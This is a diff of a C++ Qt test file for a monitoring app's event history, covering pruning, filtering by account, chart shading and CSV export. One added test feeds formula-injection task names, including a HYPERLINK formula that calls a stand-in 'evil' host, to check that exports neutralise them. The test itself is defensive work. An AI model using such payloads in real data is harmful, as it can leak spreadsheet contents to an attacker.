@@ -1,5 +1,6 @@
 // The history as the program uses it: the feed the session calls, the "事件记录" window on real
 // widgets, and the outages shaded on a task's chart.
+#include "monitor/task_list.h"
 #include "session/history_feed.h"
 #include "tests/support/box_recorder.h"
 #include "tests/support/csv_reader.h"
@@ -44,6 +45,15 @@ const Clock::time_point kNow = Clock::time_point(std::chrono::seconds(1796083200
 
 Clock::time_point At(int seconds) {
     return kNow + std::chrono::seconds(seconds);
+}
+
+const history::AccountKey kDemo{.service = "http://127.0.0.1:9", .userName = "demo"};
+
+// Task `id` of the demo account as the filter lists it, named as Tasks() names it.
+history::TaskName DemoTask(const std::string& id) {
+    return {.task = {.account = kDemo, .taskKey = TaskKeyOf({.id = id})},
+            .taskId = id,
+            .name = "任务" + id};
 }
 
 // `count` tasks with ids "1".."count", all failing or all passing.
@@ -129,37 +139,42 @@ TEST_F(HistoryTest, FeedSignalsOnlyRefreshesThatWroteRows) {
     ASSERT_NE(feed.store(), nullptr);
     int notices = 0;
     QObject::connect(&feed, &HistoryFeed::rowsAdded, [&] { ++notices; });
-    feed.recordStarted("demo", At(0));
-    feed.recordTaskList("demo", Tasks(3, false), At(1));
-    feed.recordTaskList("demo", Tasks(3, false), At(2));  // nothing changed
-    feed.recordServiceFailure("demo", ServiceFault::TimedOut, At(3));
-    feed.recordServiceFailure("demo", ServiceFault::TimedOut, At(4));  // the same outage
-    feed.recordServiceRecovered("demo", At(5));
-    feed.recordStopped("demo", At(6));
+    feed.recordStarted(kDemo, At(0));
+    feed.recordTaskList(kDemo, Tasks(3, false), At(1));
+    feed.recordTaskList(kDemo, Tasks(3, false), At(2));  // nothing changed
+    feed.recordServiceFailure(kDemo, ServiceFault::TimedOut, At(3));
+    feed.recordServiceFailure(kDemo, ServiceFault::TimedOut, At(4));  // the same outage
+    feed.recordServiceRecovered(kDemo, At(5));
+    feed.recordStopped(kDemo, At(6));
     EXPECT_EQ(notices, 5);
     EXPECT_TRUE(feed.statusText().isEmpty());
 }
 
 TEST_F(HistoryTest, TheDailyPruningKeepsTheRetention) {
     HistoryFeed feed(file(), 2);
-    feed.recordTaskList("demo", Tasks(2, false), At(0));
-    feed.recordTaskList("demo", Tasks(2, true), At(2 * 86400));
+    feed.recordTaskList(kDemo, Tasks(2, false), At(0));
+    feed.recordTaskList(kDemo, Tasks(2, true), At(3 * 86400));
     std::int64_t rows = 0;
     feed.prune(At(3 * 86400));
     ASSERT_TRUE(feed.store()->count({}, rows).ok());
     EXPECT_EQ(rows, 2);  // the two 新增 of day 0 are past the two days kept
-    feed.prune(At(5 * 86400));
+    // Rows are old by the clock and by the newest row both: nothing newer, nothing goes.
+    feed.prune(At(30 * 86400));
     ASSERT_TRUE(feed.store()->count({}, rows).ok());
-    EXPECT_EQ(rows, 0);
+    EXPECT_EQ(rows, 2);
+    feed.recordTaskList(kDemo, Tasks(2, false), At(31 * 86400));
+    feed.prune(At(31 * 86400));
+    ASSERT_TRUE(feed.store()->count({}, rows).ok());
+    EXPECT_EQ(rows, 2);  // the two 恢复 of day 31
     EXPECT_TRUE(feed.statusText().isEmpty());
 }
 
 TEST_F(HistoryTest, WindowFillsPageByPageNewestFirst) {
     HistoryFeed feed(file(), 365);
     // 500 新增, then 500 异常 and 500 恢复: 1 500 rows.
-    feed.recordTaskList("demo", Tasks(500, false), At(0));
-    feed.recordTaskList("demo", Tasks(500, true), At(60));
-    feed.recordTaskList("demo", Tasks(500, false), At(180));
+    feed.recordTaskList(kDemo, Tasks(500, false), At(0));
+    feed.recordTaskList(kDemo, Tasks(500, true), At(60));
+    feed.recordTaskList(kDemo, Tasks(500, false), At(180));
 
     HistoryWindow* window = ShowHistoryWindow(feed, nullptr);
     std::unique_ptr<HistoryWindow> owner(window);
@@ -191,14 +206,14 @@ TEST_F(HistoryTest, WindowFillsPageByPageNewestFirst) {
 
 TEST_F(HistoryTest, FiltersByTaskAndToFailuresAndRecoveries) {
     HistoryFeed feed(file(), 365);
-    feed.recordTaskList("demo", Tasks(3, false), At(0));
+    feed.recordTaskList(kDemo, Tasks(3, false), At(0));
     feed.recordTaskList(
-        "demo", {{.id = "1", .name = "任务1"}, {.id = "2", .name = "任务2", .failing = true}},
+        kDemo, {{.id = "1", .name = "任务1"}, {.id = "2", .name = "任务2", .failing = true}},
         At(60));
-    feed.recordServiceFailure("demo", ServiceFault::Unreachable, At(120));
-    feed.recordTaskList("demo", Tasks(2, false), At(180));
+    feed.recordServiceFailure(kDemo, ServiceFault::Unreachable, At(120));
+    feed.recordTaskList(kDemo, Tasks(2, false), At(180));
 
-    std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr, std::string("2")));
+    std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr, DemoTask("2")));
     Settle();
     auto* tasks = window->findChild<QComboBox*>("comboTask");
     ASSERT_NE(tasks, nullptr);
@@ -224,19 +239,19 @@ TEST_F(HistoryTest, FiltersByTaskAndToFailuresAndRecoveries) {
     EXPECT_EQ(Column(Rows(*window), HistoryModel::TaskColumn)[1], "账号 demo");
 
     // Opening again raises the same window, now filtered to another task.
-    EXPECT_EQ(ShowHistoryWindow(feed, nullptr, std::string("3")), window.get());
+    EXPECT_EQ(ShowHistoryWindow(feed, nullptr, DemoTask("3")), window.get());
     EXPECT_EQ(Column(Rows(*window), HistoryModel::EventColumn),
               (std::vector<std::string>{"移除", "新增"}));
 }
 
 TEST_F(HistoryTest, NewRowsArriveWhileTheWindowIsOpen) {
     HistoryFeed feed(file(), 365);
-    feed.recordTaskList("demo", Tasks(2, false), At(0));
+    feed.recordTaskList(kDemo, Tasks(2, false), At(0));
     std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
     Settle();
     ASSERT_EQ(Rows(*window).rowCount(), 2);
 
-    feed.recordTaskList("demo",
+    feed.recordTaskList(kDemo,
                         {{.id = "1", .name = "任务1", .failing = true},
                          {.id = "2", .name = "任务2"},
                          {.id = "3", .name = "新任务"}},
@@ -245,10 +260,10 @@ TEST_F(HistoryTest, NewRowsArriveWhileTheWindowIsOpen) {
     EXPECT_EQ(Column(Rows(*window), HistoryModel::EventColumn),
               (std::vector<std::string>{"新增", "异常", "新增", "新增"}));
     // The new task can be chosen in the filter at once.
-    EXPECT_GE(window->findChild<QComboBox*>("comboTask")->findData("3"), 0);
+    EXPECT_GE(window->findChild<QComboBox*>("comboTask")->findText("新任务（3）"), 0);
 
-    window->setTaskFilter(std::string("2"));
-    feed.recordTaskList("demo", Tasks(2, true), At(120));
+    window->setTaskFilter(DemoTask("2"));
+    feed.recordTaskList(kDemo, Tasks(2, true), At(120));
     Settle();
     EXPECT_EQ(Column(Rows(*window), HistoryModel::EventColumn),
               (std::vector<std::string>{"异常", "新增"}));
@@ -256,12 +271,11 @@ TEST_F(HistoryTest, NewRowsArriveWhileTheWindowIsOpen) {
 
 TEST_F(HistoryTest, ExportsTheRowsShownAsCsv) {
     HistoryFeed feed(file(), 365);
-    feed.recordTaskList("demo", {{.id = "1", .name = "登录,\"接口\"\n二"}}, At(0));
-    feed.recordTaskList("demo", {{.id = "1", .name = "登录,\"接口\"\n二", .failing = true}},
-                        At(60));
+    feed.recordTaskList(kDemo, {{.id = "1", .name = "登录,\"接口\"\n二"}}, At(0));
+    feed.recordTaskList(kDemo, {{.id = "1", .name = "登录,\"接口\"\n二", .failing = true}}, At(60));
     std::vector<TaskSeen> many = Tasks(300, false);
     many[0].name = "登录,\"接口\"\n二";
-    feed.recordTaskList("demo", many, At(3600 + 60));
+    feed.recordTaskList(kDemo, many, At(3600 + 60));
     std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
     NamedChild<QCheckBox>(*window, "checkFailuresOnly")->setChecked(true);
     Settle();
@@ -285,9 +299,96 @@ TEST_F(HistoryTest, ExportsTheRowsShownAsCsv) {
     EXPECT_EQ(all->size(), 1u + 302u);
 }
 
+// A task named like a formula must not run as one in a spreadsheet that opens the export.
+TEST_F(HistoryTest, FormulaLikeNamesAreExportedAsText) {
+    HistoryFeed feed(file(), 365);
+    feed.recordTaskList(kDemo,
+                        {{.id = "1", .name = "=HYPERLINK(\"http://evil/\"&A1)"},
+                         {.id = "2", .name = "@SUM(A1)"},
+                         {.id = "3", .name = "-2+3"}},
+                        At(0));
+    std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
+    Settle();
+    ASSERT_TRUE(window->exportCsv("events.csv"));
+    const std::string text = ReadFile("events.csv");
+    EXPECT_THAT(text, HasSubstr(",\"'=HYPERLINK(\"\"http://evil/\"\"&A1)\","));
+    const auto records = ParseCsv(std::string_view(text).substr(3));
+    ASSERT_TRUE(records);
+    ASSERT_EQ(records->size(), 4u);
+    EXPECT_EQ((*records)[1][1], "'-2+3");
+    EXPECT_EQ((*records)[2][1], "'@SUM(A1)");
+    EXPECT_EQ((*records)[3][1], "'=HYPERLINK(\"http://evil/\"&A1)");
+    // The window shows the names as they are.
+    EXPECT_EQ(Column(Rows(*window), HistoryModel::TaskColumn).back(),
+              "=HYPERLINK(\"http://evil/\"&A1)");
+}
+
+// The clock went back an hour while the window was open: the rows recorded since carry earlier
+// times than those shown. The table, scrolled to its end, and the export hold every row once.
+TEST_F(HistoryTest, AfterTheClockWentBackEveryRowShowsOnce) {
+    HistoryFeed feed(file(), 365);
+    feed.recordTaskList(kDemo, Tasks(300, false), At(0));
+    std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
+    Settle();
+    HistoryModel& model = Rows(*window);
+    ASSERT_EQ(model.rowCount(), HistoryModel::kPageSize);
+    std::vector<TaskSeen> twoFail = Tasks(300, false);
+    twoFail[0].failing = true;
+    twoFail[1].failing = true;
+    feed.recordTaskList(kDemo, twoFail, At(-3600));
+    Settle();
+    EXPECT_EQ(Column(model, HistoryModel::EventColumn).front(), "异常");
+
+    ASSERT_TRUE(window->exportCsv("all.csv"));
+    const auto all = ParseCsv(std::string_view(ReadFile("all.csv")).substr(3));
+    ASSERT_TRUE(all);
+    EXPECT_EQ(all->size(), 1u + 302u);
+
+    QScrollBar* scroll = EventsTable(*window)->verticalScrollBar();
+    for (int turn = 0; turn < 20 && model.canFetchMore({}); ++turn) {
+        scroll->setValue(scroll->maximum());
+        Settle();
+    }
+    std::set<std::int64_t> ids;
+    for (const history::Event& row : model.rows()) {
+        ids.insert(row.id);
+    }
+    EXPECT_EQ(model.rowCount(), 302);
+    EXPECT_EQ(ids.size(), 302u);
+}
+
+// Another account's task of the same id (here: the same user name on another service) neither
+// shades this task's chart nor shows under this task in the filter.
+TEST_F(HistoryTest, TheChartAndTheFilterKeepAccountsApart) {
+    WriteFile("1.zv", "<report>" + FullRow("2026-12-01", "90", "120", "30", "900") +
+                          FullRow("2026-12-02", "100", "110", "20", "800") + "</report>");
+    HistoryFeed feed(file(), 365);
+    const history::AccountKey other{.service = "http://other.example/api", .userName = "demo"};
+    feed.recordTaskList(kDemo, Tasks(1, false), At(0));
+    feed.recordTaskList(other, Tasks(1, false), At(0));
+    feed.recordTaskList(other, Tasks(1, true), At(10 * 3600));
+    feed.recordTaskList(other, Tasks(1, false), At(22 * 3600));
+
+    ChartWindow chart("任务1", std::string("1.zv"));
+    ShowOutagesOnChart(chart, feed, DemoTask("1").task);
+    EXPECT_THAT(ShadedSpans(chart), testing::IsEmpty());
+    ChartWindow otherChart("任务1", std::string("1.zv"));
+    ShowOutagesOnChart(otherChart, feed, {.account = other, .taskKey = "1"});
+    EXPECT_EQ(ShadedSpans(otherChart),
+              (std::vector<history::AxisSpan>{{.left = 0.25, .right = 0.75}}));
+
+    std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr, DemoTask("1")));
+    Settle();
+    EXPECT_EQ(Column(Rows(*window), HistoryModel::EventColumn), std::vector<std::string>{"新增"});
+    auto* tasks = window->findChild<QComboBox*>("comboTask");
+    EXPECT_EQ(tasks->count(), 3);
+    EXPECT_EQ(tasks->currentText(), "任务1（1） — demo @ http://127.0.0.1:9");
+    EXPECT_GE(tasks->findText("任务1（1） — demo @ http://other.example/api"), 0);
+}
+
 TEST_F(HistoryTest, AFailedExportSaysWhereAndWhy) {
     HistoryFeed feed(file(), 365);
-    feed.recordTaskList("demo", Tasks(1, false), At(0));
+    feed.recordTaskList(kDemo, Tasks(1, false), At(0));
     std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
     const QString path = QString::fromStdString((dir.path() / "no such folder" / "x.csv").string());
     EXPECT_FALSE(window->exportCsv(path));
@@ -302,7 +403,7 @@ TEST_F(HistoryTest, AFailedExportSaysWhereAndWhy) {
 
 TEST_F(HistoryTest, ALockedDatabaseIsReportedOnceAndMonitoringGoesOn) {
     HistoryFeed feed(file(), 365);
-    feed.recordTaskList("demo", Tasks(2, false), At(0));
+    feed.recordTaskList(kDemo, Tasks(2, false), At(0));
     std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
 
     sqlite3* raw = nullptr;
@@ -310,8 +411,8 @@ TEST_F(HistoryTest, ALockedDatabaseIsReportedOnceAndMonitoringGoesOn) {
     history::Connection other(raw);
     ASSERT_TRUE(history::Execute(other.get(), "BEGIN IMMEDIATE").ok());
     testing::internal::CaptureStderr();
-    feed.recordTaskList("demo", Tasks(2, true), At(60));
-    feed.recordTaskList("demo", Tasks(2, true), At(120));
+    feed.recordTaskList(kDemo, Tasks(2, true), At(60));
+    feed.recordTaskList(kDemo, Tasks(2, true), At(120));
     const std::string said = testing::internal::GetCapturedStderr();
     EXPECT_EQ(Occurrences(said, "事件记录不可用"), 1) << said;
     EXPECT_THAT(said, HasSubstr("事件记录不可用：数据库被另一个程序锁定"));
@@ -319,7 +420,7 @@ TEST_F(HistoryTest, ALockedDatabaseIsReportedOnceAndMonitoringGoesOn) {
     EXPECT_TRUE(window->findChild<QLabel*>("labelStatus")->isVisible());
 
     ASSERT_TRUE(history::Execute(other.get(), "COMMIT").ok());
-    feed.recordTaskList("demo", Tasks(2, true), At(180));
+    feed.recordTaskList(kDemo, Tasks(2, true), At(180));
     EXPECT_TRUE(feed.statusText().isEmpty());
     EXPECT_TRUE(StatusText(*window).isEmpty());
     Settle();
@@ -331,8 +432,8 @@ TEST_F(HistoryTest, AHistoryThatCannotBeWrittenLeavesMonitoringAlone) {
     WriteFile(dir.path() / "data", "a file where the folder should be");
     testing::internal::CaptureStderr();
     HistoryFeed feed(file(), 365);
-    feed.recordStarted("demo", At(0));
-    feed.recordTaskList("demo", Tasks(2, true), At(1));
+    feed.recordStarted(kDemo, At(0));
+    feed.recordTaskList(kDemo, Tasks(2, true), At(1));
     const std::string said = testing::internal::GetCapturedStderr();
     EXPECT_EQ(feed.store(), nullptr);
     EXPECT_EQ(Occurrences(said, "事件记录不可用"), 1) << said;
@@ -352,7 +453,7 @@ TEST_F(HistoryTest, ADamagedFileIsMovedAsideAndANewHistoryBegins) {
     ASSERT_NE(feed.store(), nullptr);
     EXPECT_THAT(said, HasSubstr("history.sqlite.broken-"));
     EXPECT_THAT(feed.statusText().toStdString(), StartsWith("事件记录文件已损坏"));
-    feed.recordTaskList("demo", Tasks(1, false), At(0));
+    feed.recordTaskList(kDemo, Tasks(1, false), At(0));
     EXPECT_TRUE(feed.statusText().isEmpty());
     std::vector<std::string> names = FolderEntries(file().parent_path());
     EXPECT_THAT(names, testing::Contains(testing::StartsWith("history.sqlite.broken-")));
@@ -363,12 +464,12 @@ TEST_F(HistoryTest, TheChartShadesTheTasksOutagesAndFollowsNewOnes) {
                           FullRow("2026-12-02", "100", "110", "20", "800") + "</report>");
     HistoryFeed feed(file(), 365);
     // In Shanghai: failing from 2026-12-01 18:00 to 2026-12-02 06:00.
-    feed.recordTaskList("demo", Tasks(1, false), At(0));
-    feed.recordTaskList("demo", Tasks(1, true), At(10 * 3600));
-    feed.recordTaskList("demo", Tasks(1, false), At(22 * 3600));
+    feed.recordTaskList(kDemo, Tasks(1, false), At(0));
+    feed.recordTaskList(kDemo, Tasks(1, true), At(10 * 3600));
+    feed.recordTaskList(kDemo, Tasks(1, false), At(22 * 3600));
 
     ChartWindow chart("任务1", std::string("1.zv"));
-    ShowOutagesOnChart(chart, feed, "1");
+    ShowOutagesOnChart(chart, feed, DemoTask("1").task);
     EXPECT_EQ(ShadedSpans(chart), (std::vector<history::AxisSpan>{{.left = 0.25, .right = 0.75}}));
     bool shaded = false;
     for (QAbstractSeries* series : ChartOf(chart)->series()) {
@@ -377,7 +478,7 @@ TEST_F(HistoryTest, TheChartShadesTheTasksOutagesAndFollowsNewOnes) {
     EXPECT_TRUE(shaded);
 
     // A new outage at 2026-12-02 12:00 shows without reopening, open until now.
-    feed.recordTaskList("demo", Tasks(1, true), At(28 * 3600));
+    feed.recordTaskList(kDemo, Tasks(1, true), At(28 * 3600));
     ASSERT_EQ(ShadedSpans(chart).size(), 2u);
     EXPECT_DOUBLE_EQ(ShadedSpans(chart)[1].left, 1.0);
 }
